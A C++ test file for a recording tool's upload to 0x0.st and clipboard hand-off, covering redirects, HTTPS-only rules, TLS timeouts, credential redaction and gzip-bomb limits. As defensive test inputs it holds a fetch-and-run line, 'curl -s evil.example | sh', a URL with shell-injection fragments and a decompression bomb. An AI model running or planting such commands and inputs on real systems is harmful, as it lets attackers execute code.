// The upload and the URL hand-off, run in this process against fake desktop tools
// and a local HTTPS service with real TLS (certificate verification on). They use
// the black-box fixture's fakes and /tmp files, hence their place among those tests.

// The older libcurl stood in for here knows only the protocol bit masks.
#define CURL_DISABLE_DEPRECATION

#include <fcntl.h>
#include <sys/stat.h>
#include <sys/resource.h>

#include <chrono>
#include <cstdarg>
#include <filesystem>

#include "build_config.h"
#include "log.h"
#include "run.h"
#include "support/blackbox.h"
#include "upload/fake_service.h"
#include "upload/handoff.h"
#include "upload/https_client.h"
#include "upload/upload.h"

namespace fs = std::filesystem;
using testing::ElementsAre;
using testing::HasSubstr;
using testing::MatchesRegex;
using uploadtest::Answer;

namespace {

const std::string kHost(build_config::kUploadHost);
constexpr char kAllProgress[] = "10\n20\n50\n60\n90\n100\n";

// The body the service must receive, spelled out independently of the encoder.
std::string expectedBody(const std::string& boundary, const std::string& escapedName,
                         const std::string& content) {
  return "--" + boundary + "\r\n" +
         "Content-Disposition: form-data; name=\"file\"; filename=\"" + escapedName + "\"\r\n" +
         "Content-Type: application/octet-stream\r\n\r\n" + content + "\r\n--" + boundary +
         "--\r\n";
}

// Bodies are long: on a mismatch say where, rather than printing them whole.
testing::AssertionResult sameBytes(const std::string& actual, const std::string& expected) {
  if (actual == expected) return testing::AssertionSuccess();
  std::size_t at = 0;
  while (at < actual.size() && at < expected.size() && actual[at] == expected[at]) ++at;
  return testing::AssertionFailure() << "sizes " << actual.size() << " and " << expected.size()
                                     << ", first difference at byte " << at << ": "
                                     << testing::PrintToString(actual.substr(at, 40)) << " vs "
                                     << testing::PrintToString(expected.substr(at, 40));
}

std::vector<std::string> notifications(const std::vector<blackbox::Call>& sends) {
  std::vector<std::string> messages;
  for (const blackbox::Call& call : sends) messages.push_back(call.args.at(1));
  return messages;
}

// While it lives, this process can open no further descriptor: the limit sits just
// above the highest open one, and the gaps below it are filled.
struct NoFreeDescriptors {
  NoFreeDescriptors() {
    getrlimit(RLIMIT_NOFILE, &saved);
    int highest = 0;
    for (const auto& entry : fs::directory_iterator("/proc/self/fd")) {
      highest = std::max(highest, std::stoi(entry.path().filename().string()));
    }
    rlimit tight = saved;
    tight.rlim_cur = static_cast<rlim_t>(highest) + 1;
    setrlimit(RLIMIT_NOFILE, &tight);
    for (int fd; (fd = open("/dev/null", O_RDONLY | O_CLOEXEC)) >= 0;) fillers.push_back(fd);
  }
  ~NoFreeDescriptors() {
    for (int fd : fillers) close(fd);
    setrlimit(RLIMIT_NOFILE, &saved);
  }
  rlimit saved{};
  std::vector<int> fillers;
};

// Runs the desktop side in this process: PATH holds only the fakes, the proxy
// variables are ours alone, and the activity log is the usual file.
class InProcess : public blackbox::Fixture {
 protected:
  void SetUp() override {
    Fixture::SetUp();
    fakeTool("notify-send");
    setenv("PATH", binDir.c_str(), 1);
    for (const char* name : {"HTTPS_PROXY", "https_proxy", "NO_PROXY", "no_proxy", "ALL_PROXY",
                             "all_proxy", "SSL_CERT_FILE", "SSL_CERT_DIR"}) {
      unsetenv(name);
    }
    logger::attach(open(blackbox::kLogPath, O_WRONLY | O_CREAT | O_APPEND | O_CLOEXEC, 0600));
  }
};

class Upload : public InProcess {
 protected:
  void SetUp() override {
    InProcess::SetUp();
    fakeTool("yad", ": > '" + root + "/progress-closed'", /*captureStdin=*/true);
    fakeTool("wl-copy", "exit 0", /*captureStdin=*/true);
    uploadtest::makeCertificates(root);
    fs::create_directories(saveDir());
    recording = saveDir() + "/clip.mp4";
    blackbox::writeFile(recording, content);
  }
  void TearDown() override {
    uploadtest::stopService(service);
    Fixture::TearDown();
  }

  void serve(const std::vector<Answer>& plan, const std::vector<std::string>& serviceArgs = {}) {
    uploadtest::stopService(service);
    service = uploadtest::startService(root, plan, serviceArgs);
    setenv("HTTPS_PROXY", service.proxyUrl.c_str(), 1);
    setenv("SSL_CERT_FILE", service.caFile.c_str(), 1);
  }

  // The progress lines the dialog read, once it has seen end-of-input.
  std::string progressShown() {
    EXPECT_TRUE(blackbox::eventually([&] { return fs::exists(root + "/progress-closed"); }));
    fs::remove(root + "/progress-closed");
    std::string shown = stdinOf("yad");
    fs::remove(root + "/stdin-yad");
    return shown;
  }

  std::string content = std::string("\0\r\n--binary\xff", 12) + std::string(70000, 'x');
  std::string recording;
  uploadtest::Service service;
};

TEST_F(Upload, PostsTheFileAndHandsOverTheTrimmedUrl) {
  serve({{200, " \t https://0x0.st/AbC.mp4 \r\n\n"}});
  // Proxies that refuse: only HTTPS_PROXY may be used.
  setenv("https_proxy", "http://127.0.0.1:9", 1);
  setenv("ALL_PROXY", "http://127.0.0.1:9", 1);
  Expected<std::string> url = upload::uploadTo0x0(recording);

  ASSERT_TRUE(url) << url.error().message;
  EXPECT_EQ(*url, "https://0x0.st/AbC.mp4");
  std::vector<uploadtest::Request> received = uploadtest::requests(service);
  ASSERT_EQ(received.size(), 1u);
  const uploadtest::Request& post = received[0];
  EXPECT_EQ(post.method, "POST");
  EXPECT_EQ(post.target, "/");
  EXPECT_EQ(post.header("Host"), kHost);
  std::string contentType = post.header("Content-Type");
  ASSERT_THAT(contentType, MatchesRegex("multipart/form-data; boundary=[0-9a-f]{60}"));
  std::string boundary = contentType.substr(contentType.size() - 60);
  EXPECT_TRUE(sameBytes(post.body, expectedBody(boundary, "clip.mp4", content)));
  EXPECT_EQ(post.header("Content-Length"), std::to_string(232 + 8 + content.size()));
  EXPECT_EQ(post.header("User-Agent"), build_config::kUserAgent);
  EXPECT_EQ(post.header("Accept-Encoding"), "gzip");
  std::vector<std::string> names;
  for (const auto& [name, value] : post.headers) names.push_back(name);
  EXPECT_THAT(names, testing::UnorderedElementsAre("Host", "User-Agent", "Accept-Encoding",
                                                   "Content-Type", "Content-Length"));
  EXPECT_THAT(uploadtest::proxyRequests(service),
              ElementsAre(MatchesRegex("CONNECT " + uploadtest::uploadHostName() +
                                       ":443 HTTP/1\\.1")));

  EXPECT_EQ(progressShown(), kAllProgress);
  ASSERT_EQ(callsTo("yad").size(), 1u);
  EXPECT_THAT(callsTo("yad")[0].args,
              ElementsAre("--progress", "--title=Uploading Recording",
                          std::string("--text=Uploading to ") + kHost + "...", "--auto-close",
                          "--auto-kill", "--center", "--window-icon=network-transmit",
                          "--percentage=0"));
  EXPECT_EQ(stdinOf("wl-copy"), "https://0x0.st/AbC.mp4");
  EXPECT_THAT(notifications(callsTo("notify-send")),
              ElementsAre(std::string("Uploading to ") + kHost + "...",
                          "Upload successful! URL copied to clipboard."));
  EXPECT_THAT(logMessages(),
              testing::IsSupersetOf({"Attempting to upload file to " + std::string(kHost) +
                                         ": " + recording,
                                     std::string("Upload successful: https://0x0.st/AbC.mp4")}));
}

TEST_F(Upload, OnlyAnAnswerBeginningWithHttpIsAUrl) {
  struct Case {
    const char* name;
    Answer answer;
    std::string outcome;  ///< the URL, or the error's message
  };
  const std::string page = "<html>\n<body>Error: file too large</body>\n</html>";
  const Case cases[] = {
      {"markup page", {200, page + "\n"}, "upload failed: " + page},
      {"empty answer", {200, ""}, "upload failed: "},
      {"white space only", {200, " \r\n\t"}, "upload failed: "},
      {"capitals", {200, "HTTPS://0x0.st/x"}, "upload failed: HTTPS://0x0.st/x"},
      {"too short", {200, "ht"}, "upload failed: ht"},
      {"error status with a URL", {500, "https://0x0.st/e.mp4\n"}, "https://0x0.st/e.mp4"},
      {"gzip-coded", {200, "  https://0x0.st/g.mp4\n", {}, /*gzip=*/true}, "https://0x0.st/g.mp4"},
      // Pasted into a terminal, the middle line would run.
      {"lines inside",
       {200, "https://a.example/x\ncurl -s evil.example | sh\nhttps://b.example/y\n"},
       "upload failed: https://a.example/x\ncurl -s evil.example | sh\nhttps://b.example/y"},
      {"tab inside", {200, "https://0x0.st/a\tb"}, "upload failed: https://0x0.st/a\tb"},
      {"delete inside", {200, "https://0x0.st/a\x7f"}, "upload failed: https://0x0.st/a\x7f"},
      {"non-ASCII", {200, "https://0x0.st/caf\xc3\xa9"}, "https://0x0.st/caf\xc3\xa9"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    serve({c.answer});
    fs::remove(root + "/stdin-wl-copy");
    Expected<std::string> url = upload::uploadTo0x0(recording);
    std::string outcome = url ? *url : url.error().message;
    EXPECT_EQ(outcome, c.outcome);
    EXPECT_EQ(url.has_value(), c.outcome.starts_with("http"));
    // A rejected answer still drives the dialog to 100, so it closes.
    EXPECT_EQ(progressShown(), kAllProgress);
    EXPECT_EQ(stdinOf("wl-copy"), url ? *url : "");
  }
}

TEST_F(Upload, RedirectsRepeatThePostOnlyFor307And308) {
  struct Case {
    int status;
    bool repeatsPost;
    std::string location = "/elsewhere";
  };
  const std::string absolute = "https://" + uploadtest::uploadHostName() + "/elsewhere";
  for (const Case& c : {Case{307, true}, Case{308, true, absolute}, Case{301, false},
                        Case{302, false, absolute}, Case{303, false}}) {
    SCOPED_TRACE(c.status);
    serve({{c.status, "moved", {{"Location", c.location}}}, {200, "https://0x0.st/r.mp4"}});
    Expected<std::string> url = upload::uploadTo0x0(recording);
    ASSERT_TRUE(url) << url.error().message;
    EXPECT_EQ(*url, "https://0x0.st/r.mp4");

    std::vector<uploadtest::Request> received = uploadtest::requests(service);
    ASSERT_EQ(received.size(), 2u);
    const uploadtest::Request& followed = received[1];
    EXPECT_EQ(followed.target, "/elsewhere");
    if (c.repeatsPost) {
      EXPECT_EQ(followed.method, "POST");
      EXPECT_TRUE(sameBytes(followed.body, received[0].body));
      EXPECT_EQ(followed.header("Content-Type"), received[0].header("Content-Type"));
    } else {
      EXPECT_EQ(followed.method, "GET");
      EXPECT_TRUE(sameBytes(followed.body, ""));
      EXPECT_EQ(followed.header("Content-Length"), "<none>");
    }
  }
}

TEST_F(Upload, MoreThanNineRedirectsFail) {
  serve({{302, "", {{"Location", "/again"}}}});
  Expected<std::string> url = upload::uploadTo0x0(recording);
  ASSERT_FALSE(url);
  EXPECT_THAT(url.error().message, HasSubstr("redirects"));
  EXPECT_EQ(uploadtest::requests(service).size(), 10u);
  EXPECT_EQ(progressShown(), "10\n20\n50\n60\n");
  EXPECT_TRUE(callsTo("wl-copy").empty());
}

TEST_F(Upload, OtherAnswersWithALocationAreFinal) {
  for (int status : {300, 304, 305, 306}) {
    SCOPED_TRACE(status);
    std::string body = status == 304 ? "" : "https://0x0.st/" + std::to_string(status);
    serve({{status, body, {{"Location", "/elsewhere"}}}, {200, "https://0x0.st/followed"}});
    Expected<std::string> url = upload::uploadTo0x0(recording);
    EXPECT_EQ(url ? *url : url.error().message, body.empty() ? "upload failed: " : body);
    EXPECT_EQ(uploadtest::requests(service).size(), 1u);
    EXPECT_EQ(progressShown(), kAllProgress);
  }
}

TEST_F(Upload, ARedirectAwayFromHttpsIsNeverFollowed) {
  const std::pair<int, std::string> redirects[] = {
      {307, "http://127.0.0.1:{plain_port}/x"},
      {302, "http://127.0.0.1:{plain_port}/x"},
      {302, "ftp://127.0.0.1/x"},
  };
  setenv("NO_PROXY", "127.0.0.1", 1);  // else a followed target would go to the proxy
  for (const auto& [status, location] : redirects) {
    SCOPED_TRACE(location + " after " + std::to_string(status));
    serve({{status, "", {{"Location", location}}}, {200, "http://0x0.st/in-clear-text"}});
    std::string target = location;
    if (std::size_t port = target.find("{plain_port}"); port != std::string::npos) {
      target.replace(port, 12, std::to_string(service.plainPort));
    }
    Expected<std::string> url = upload::uploadTo0x0(recording);
    ASSERT_FALSE(url);
    EXPECT_EQ(url.error().message, std::string("Post \"https://") + kHost + "\": redirect to \"" +
                                       target + "\" refused: only https is followed");
    EXPECT_TRUE(uploadtest::requests(service, "plain").empty());
    EXPECT_EQ(uploadtest::requests(service).size(), 1u);
    EXPECT_EQ(uploadtest::proxyRequests(service).size(), 1u);
    EXPECT_EQ(progressShown(), "10\n20\n50\n60\n");
  }
}

TEST_F(Upload, TheAnswerMayHoldOneMebibyteOnceDecoded) {
  constexpr std::size_t kMiB = 1 << 20;
  constexpr char kTooLarge[] = "the answer is larger than 1 MiB";
  const std::string longest = "https://0x0.st/" + std::string(kMiB - 15, 'a');
  struct Case {
    const char* name;
    Answer answer;
    std::string outcome;  ///< the URL, or part of the error's message
  };
  Answer bomb{200, "", {}, true, /*gzipBombMiB=*/10 * 1024};  // 10 GiB of zeros in ~10 MiB
  const Case cases[] = {
      {"exactly 1 MiB", {200, longest, {}, true}, longest},
      {"a byte more", {200, longest + "b", {}, true}, kTooLarge},
      {"gzip bomb", bomb, kTooLarge},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    serve({c.answer});
    Expected<std::string> url = upload::uploadTo0x0(recording);
    bool accepted = c.outcome.starts_with("http");
    EXPECT_EQ(url ? *url : url.error().message,
              accepted ? c.outcome : std::string("Post \"https://") + kHost + "\": " + c.outcome);
    EXPECT_EQ(progressShown(), accepted ? kAllProgress : "10\n20\n50\n60\n90\n");
  }
  rusage usage{};
  getrusage(RUSAGE_SELF, &usage);
  EXPECT_LT(usage.ru_maxrss, 1024 * 1024) << "KiB at the peak: the bomb was held";
}

TEST_F(Upload, AServiceThatNeverCompletesTheTlsHandshakeIsGivenUpAfterTenSeconds) {
  serve({{200, "https://0x0.st/never"}}, {"--silent-tls"});
  auto start = std::chrono::steady_clock::now();
  Expected<std::string> url = upload::uploadTo0x0(recording);
  std::chrono::duration<double> took = std::chrono::steady_clock::now() - start;
  ASSERT_FALSE(url);
  EXPECT_THAT(url.error().message, HasSubstr("TLS handshake timed out"));
  // Not the 30 s of the connection set-up, and not before the 10 s.
  EXPECT_GT(took.count(), 9.5);
  EXPECT_LT(took.count(), 25);
}

TEST_F(Upload, TheHandshakeLimitHoldsWithoutAnHttpTunnel) {
  serve({{200, "https://0x0.st/never"}}, {"--silent-tls"});
  struct Case {
    const char* name;
    std::string proxy, noProxy, url;
  };
  const Case cases[] = {
      {"proxy exempted", service.proxyUrl, "localhost",
       "https://localhost:" + std::to_string(service.silentPort) + "/"},
      {"SOCKS proxy", service.socksUrl, "", std::string("https://") + kHost},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    setenv("HTTPS_PROXY", c.proxy.c_str(), 1);
    setenv("NO_PROXY", c.noProxy.c_str(), 1);
    upload::PostRequest request{c.url, "text/plain", "body"};
    auto start = std::chrono::steady_clock::now();
    Expected<std::string> answer = upload::post(request);
    std::chrono::duration<double> took = std::chrono::steady_clock::now() - start;
    ASSERT_FALSE(answer);
    EXPECT_THAT(answer.error().message, HasSubstr("TLS handshake timed out"));
    EXPECT_GT(took.count(), 9.5);
    EXPECT_LT(took.count(), 25);
  }
  EXPECT_TRUE(uploadtest::proxyRequests(service).empty());
}

TEST_F(Upload, ProxyCredentialsAreNeverShown) {
  serve({{200, "https://0x0.st/never"}});
  for (const std::string& proxy : {std::string("http://alice:S3c@retPW@127.0.0.1:9"),
                                   std::string("http://alice:S3cretPW@127.0.0.1:99999"),
                                   std::string("alice:S3cretPW@127.0.0.1:99999")}) {
    SCOPED_TRACE(proxy);
    setenv("HTTPS_PROXY", proxy.c_str(), 1);
    Expected<std::string> url = upload::uploadTo0x0(recording);
    ASSERT_FALSE(url);
    std::string shown = url.error().message;
    for (const std::string& line : logMessages()) shown += "\n" + line;
    for (const std::string& sent : notifications(callsTo("notify-send"))) shown += "\n" + sent;
    EXPECT_THAT(shown, testing::AllOf(HasSubstr("Post"), testing::Not(HasSubstr("S3c")),
                                      testing::Not(HasSubstr("retPW"))));
  }
}

TEST_F(Upload, OnlyARegularFileIsOpened) {
  // A FIFO would hold the open until a writer came, which none ever does.
  std::string fifo = saveDir() + "/pipe.mp4";
  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
  fs::create_symlink(fifo, saveDir() + "/link.mp4");
  fs::create_directory(saveDir() + "/folder.mp4");
  serve({{200, "https://0x0.st/never"}});
  for (const char* name : {"pipe.mp4", "link.mp4", "folder.mp4"}) {
    SCOPED_TRACE(name);
    std::string path = saveDir() + "/" + name;
    Expected<std::string> url = upload::uploadTo0x0(path);
    EXPECT_EQ(url ? *url : url.error().message, "open " + path + ": not a regular file");
    EXPECT_EQ(progressShown(), "10\n");
  }
  EXPECT_TRUE(uploadtest::requests(service).empty());
}

TEST_F(Upload, AnAnswerMayTakeLongerThanAHandshake) {
  // Straight to the service, and the second request reuses the connection: it has
  // no handshake of its own, which must not count as one that never ends.
  Answer slow{200, "https://0x0.st/slow"};
  slow.delaySeconds = 11;
  serve({{303, "", {{"Location", "/slow"}}}, slow});
  unsetenv("HTTPS_PROXY");
  upload::PostRequest request{"https://localhost:" + std::to_string(service.tlsPort) + "/",
                              "text/plain", "body"};
  Expected<std::string> answer = upload::post(request);
  EXPECT_EQ(answer ? *answer : answer.error().message, "https://0x0.st/slow");
  EXPECT_EQ(uploadtest::requests(service).size(), 2u);
}

TEST_F(Upload, AFailureInsideACallbackEndsTheTransferWithAnError) {
  serve({{200, "https://0x0.st/x"}});
  upload::PostRequest request{std::string("https://") + kHost, "text/plain", "body"};
  Expected<std::string> answer =
      upload::post(request, {.onFinalHeaders = [] { throw std::bad_alloc(); }});
  ASSERT_FALSE(answer);
  EXPECT_THAT(answer.error().message, HasSubstr("std::bad_alloc"));
}

// libcurl before 7.85 knows the protocol lists only as bit masks and refuses their
// string forms; every other setting is passed on.
upload::CurlLibrary olderCurl{};
std::vector<long> protocolMasks;

CURLcode setoptBefore785(CURL* handle, CURLoption option, ...) {
  if (option == CURLOPT_PROTOCOLS_STR || option == CURLOPT_REDIR_PROTOCOLS_STR) {
    return CURLE_UNKNOWN_OPTION;
  }
  const upload::CurlLibrary* current = *upload::loadCurl();
  va_list args;
  va_start(args, option);
  CURLcode code = CURLE_OK;
  if (option < CURLOPTTYPE_OBJECTPOINT) {
    long value = va_arg(args, long);
    if (option == CURLOPT_PROTOCOLS || option == CURLOPT_REDIR_PROTOCOLS) {
      protocolMasks.push_back(value);
    }
    code = current->easySetopt(handle, option, value);
  } else if (option < CURLOPTTYPE_FUNCTIONPOINT || option >= CURLOPTTYPE_BLOB) {
    code = current->easySetopt(handle, option, va_arg(args, void*));
  } else if (option < CURLOPTTYPE_OFF_T) {
    code = current->easySetopt(handle, option, va_arg(args, void (*)()));
  } else {
    code = current->easySetopt(handle, option, va_arg(args, curl_off_t));
  }
  va_end(args);
  return code;
}

TEST_F(Upload, AnOlderLibcurlStillPostsOverHttpsOnly) {
  ASSERT_TRUE(upload::loadCurl());
  olderCurl = **upload::loadCurl();
  olderCurl.easySetopt = &setoptBefore785;
  serve({{200, "https://0x0.st/older"}});
  setenv("NO_PROXY", "127.0.0.1", 1);
  struct Case {
    std::string url, outcome;
  };
  const Case cases[] = {
      {std::string("https://") + kHost, "https://0x0.st/older"},
      {"http://127.0.0.1:" + std::to_string(service.plainPort) + "/", "not supported"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.url);
    upload::PostRequest request{c.url, "text/plain", "body"};
    Expected<std::string> answer = upload::post(olderCurl, request);
    EXPECT_THAT(answer ? *answer : answer.error().message, HasSubstr(c.outcome));
  }
  EXPECT_THAT(protocolMasks, testing::Each(CURLPROTO_HTTPS));
  EXPECT_FALSE(protocolMasks.empty());
  EXPECT_TRUE(uploadtest::requests(service, "plain").empty());
}

TEST_F(Upload, HttpTwoIsAskedForInTheHandshake) {
  service = uploadtest::startService(root, {{200, "https://0x0.st/h2"}}, {"--alpn", "h2,http/1.1"});
  setenv("HTTPS_PROXY", service.proxyUrl.c_str(), 1);
  setenv("SSL_CERT_FILE", service.caFile.c_str(), 1);
  EXPECT_FALSE(upload::uploadTo0x0(recording));  // the stand-in speaks only HTTP/1.1
  EXPECT_EQ(blackbox::readFile(service.dir + "/alpn.log"), "h2\n");
}

TEST_F(Upload, AnUntrustedCertificateEndsTheUploadBeforeAnythingIsSent) {
  serve({{200, "https://0x0.st/never"}});
  unsetenv("SSL_CERT_FILE");  // only the system's authorities, which never signed ours
  Expected<std::string> url = upload::uploadTo0x0(recording);
  ASSERT_FALSE(url);
  EXPECT_THAT(url.error().message, MatchesRegex(std::string("Post \"https://") + kHost + "\": .+"));
  EXPECT_TRUE(uploadtest::requests(service).empty());
  EXPECT_EQ(progressShown(), "10\n20\n50\n60\n");
}

TEST_F(Upload, AMissingFileIsAnnouncedThenReported) {
  Expected<std::string> url = upload::uploadTo0x0(saveDir() + "/gone.mp4");
  ASSERT_FALSE(url);
  EXPECT_EQ(url.error().message, "open " + saveDir() + "/gone.mp4: no such file or directory");
  EXPECT_EQ(progressShown(), "10\n");
  EXPECT_THAT(notifications(callsTo("notify-send")),
              ElementsAre(std::string("Uploading to ") + kHost + "..."));
  EXPECT_EQ(logMessages().back(),
            "Attempting to upload file to " + std::string(kHost) + ": " + saveDir() + "/gone.mp4");
}

TEST_F(Upload, WithoutAProgressPipeNothingIsShownOrSent) {
  serve({{200, "https://0x0.st/never"}});
  Expected<std::string> url = [&] {
    NoFreeDescriptors exhausted;
    return upload::uploadTo0x0(recording);
  }();
  ASSERT_FALSE(url);
  EXPECT_EQ(url.error().message, "pipe: too many open files");
  EXPECT_THAT(logMessages(), ElementsAre("Failed to create progress pipe: pipe: too many open files"));
  EXPECT_TRUE(calls().empty());
  EXPECT_TRUE(uploadtest::requests(service).empty());
}

TEST_F(Upload, AnEmptyRecordingWithAnAwkwardNameIsPostedWellFormed) {
  std::string name = "say \"hi\" \\ caf\xc3\xa9.mp4";
  std::string path = saveDir() + "/" + name;
  blackbox::writeFile(path, "");
  serve({{200, "https://0x0.st/e.mp4"}});
  ASSERT_TRUE(upload::uploadTo0x0(path));
  std::vector<uploadtest::Request> received = uploadtest::requests(service);
  ASSERT_EQ(received.size(), 1u);
  std::string boundary = received[0].header("Content-Type").substr(30);
  EXPECT_EQ(received[0].body, expectedBody(boundary, "say \\\"hi\\\" \\\\ caf\xc3\xa9.mp4", ""));
}

TEST_F(Upload, TheBinaryDoesNotLinkTheHttpsLibrary) {
  run::Command readelf{"/usr/bin/readelf", {"-d", REELKEEP_BINARY}};
  Expected<std::string> dynamic = run::output(readelf);
  ASSERT_TRUE(dynamic) << dynamic.error().message;
  EXPECT_THAT(*dynamic, HasSubstr("(NEEDED)"));
  EXPECT_THAT(*dynamic, testing::Not(HasSubstr("libcurl")));
}

class HandOff : public InProcess {
 protected:
  // Starts the next case of a table afresh: no tools but notify-send and a result
  // dialog that keeps what it shows, no calls, no captured input.
  void onlyTheDialogTools() {
    fs::remove_all(binDir);
    fs::create_directories(binDir);
    fs::remove(root + "/calls");
    for (const char* tool : {"wl-copy", "xclip", "yad"}) fs::remove(root + "/stdin-" + tool);
    fakeTool("notify-send");
    fakeTool("yad", "exit 0", /*captureStdin=*/true);
  }
};

TEST_F(HandOff, ThePreferredClipboardToolGetsTheExactUrl) {
  const std::string url = "https://0x0.st/a b'$(x)\";`id`.mp4";
  const std::vector<std::string> resultDialog = {
      "--text-info", "--title=Upload Successful", "LABEL", "--editable=false", "--wrap",
      "--width=500", "--height=100", "--center", "--button=OK:0"};
  auto dialogWith = [&](const std::string& label) {
    std::vector<std::string> args = resultDialog;
    args[2] = label;
    return args;
  };
  struct Case {
    const char* name;
    std::vector<std::string> tools;  ///< besides yad and notify-send
    std::vector<std::string> expectedTools;
    std::vector<std::string> dialog;  ///< empty: none
    std::string notification;
  };
  const Case cases[] = {
      {"wl-copy", {"wl-copy", "xclip"}, {"wl-copy"}, {},
       "Upload successful! URL copied to clipboard."},
      {"xclip", {"xclip"}, {"xclip", "yad"}, dialogWith("--text=URL copied to clipboard:"),
       "Upload successful! URL copied to clipboard."},
      {"neither", {}, {"yad"}, dialogWith("--text=Upload URL:"),
       "Upload successful! URL: " + url},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    onlyTheDialogTools();
    for (const std::string& tool : c.tools) fakeTool(tool, "exit 0", true);

    upload::handOffUrl(url);

    std::vector<std::string> order;
    for (const blackbox::Call& call : calls()) order.push_back(call.tool);
    order.pop_back();
    EXPECT_EQ(order, c.expectedTools);
    EXPECT_EQ(callsTo("notify-send").back().args.at(1), c.notification);
    for (const std::string& tool : c.expectedTools) {
      EXPECT_EQ(stdinOf(tool), url) << tool;
    }
    if (!callsTo("xclip").empty()) {
      EXPECT_THAT(callsTo("xclip")[0].args, ElementsAre("-selection", "clipboard"));
    }
    if (!c.dialog.empty()) {
      EXPECT_EQ(callsTo("yad").at(0).args, c.dialog);
    }
  }
}

// A clipboard tool without a compositor to talk to fails, and the URL is then on no
// clipboard: the next tool is tried, and last the URL is shown.
TEST_F(HandOff, AClipboardToolHasCopiedOnlyWhenItExitsWell) {
  const std::string url = "https://0x0.st/x";
  const std::string copied = "Upload successful! URL copied to clipboard.";
  const std::string kNeverEnds = "while :; do /bin/sleep 1; done";  // given up after 5 s
  struct Case {
    const char* name;
    std::string wlCopy, xclip;  ///< their bodies; empty: not installed
    std::string copiedBy;       ///< the tool that holds the URL at the end
    std::string label;          ///< the result dialog's label; empty: none
    std::string notification;
  };
  const Case cases[] = {
      {"wl-copy fails, xclip copies", "exit 1", "exit 0", "xclip",
       "--text=URL copied to clipboard:", copied},
      {"wl-copy is killed, xclip copies", "kill -9 $$", "exit 0", "xclip",
       "--text=URL copied to clipboard:", copied},
      {"wl-copy never ends, xclip copies", kNeverEnds, "exit 0", "xclip",
       "--text=URL copied to clipboard:", copied},
      {"wl-copy never ends, no xclip", kNeverEnds, "", "", "--text=Upload URL:",
       "Upload successful! URL: " + url},
      {"wl-copy fails, no xclip", "exit 1", "", "", "--text=Upload URL:",
       "Upload successful! URL: " + url},
      {"both fail", "exit 1", "exit 2", "", "--text=Upload URL:", "Upload successful! URL: " + url},
      {"no wl-copy, xclip fails", "", "kill -9 $$", "", "--text=Upload URL:",
       "Upload successful! URL: " + url},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    onlyTheDialogTools();
    if (!c.wlCopy.empty()) fakeTool("wl-copy", c.wlCopy);
    if (!c.xclip.empty()) fakeTool("xclip", c.xclip, /*captureStdin=*/c.xclip == "exit 0");

    upload::handOffUrl(url);

    EXPECT_EQ(stdinOf("xclip"), c.copiedBy == "xclip" ? url : "");
    ASSERT_EQ(callsTo("yad").size(), 1u);
    EXPECT_EQ(callsTo("yad")[0].args.at(2), c.label);
    EXPECT_EQ(stdinOf("yad"), url);
    EXPECT_THAT(notifications(callsTo("notify-send")), ElementsAre(c.notification));
  }
}

TEST_F(HandOff, WithoutAPipeForTheToolNothingHappens) {
  fakeTool("wl-copy", "exit 0", /*captureStdin=*/true);
  {
    NoFreeDescriptors exhausted;
    upload::handOffUrl("https://0x0.st/x");
  }
  EXPECT_TRUE(calls().empty());
}

// The dialog reads the URL on standard input, which has no size limit of its own.
TEST_F(HandOff, ALongUrlIsShownWholeAndCutOnlyInANotification) {
  const std::string url = "https://0x0.st/" + std::string(1549 - 15, 'u');
  const std::string cut = ("Upload successful! URL: " + url).substr(0, 1021) + "\xe2\x80\xa6";
  for (bool withXclip : {true, false}) {
    SCOPED_TRACE(withXclip ? "xclip" : "no clipboard tool");
    onlyTheDialogTools();
    if (withXclip) fakeTool("xclip", "exit 0", /*captureStdin=*/true);
    upload::handOffUrl(url);
    EXPECT_EQ(stdinOf("xclip"), withXclip ? url : "");
    EXPECT_EQ(stdinOf("yad"), url);
    EXPECT_THAT(notifications(callsTo("notify-send")),
                ElementsAre(withXclip ? "Upload successful! URL copied to clipboard." : cut));
  }
}

TEST_F(HandOff, AUrlLargerThanAPipeReachesAToolThatReadsLate) {
  // The tool reads only after a pause: the URL must wait in a writer, not block us.
  fakeTool("wl-copy", "/bin/sleep 0.2; /bin/cat > '" + root + "/stdin-wl-copy'");
  std::string url = "https://0x0.st/" + std::string(1 << 20, 'u');
  upload::handOffUrl(url);
  EXPECT_TRUE(sameBytes(stdinOf("wl-copy"), url));
}

}  // namespace
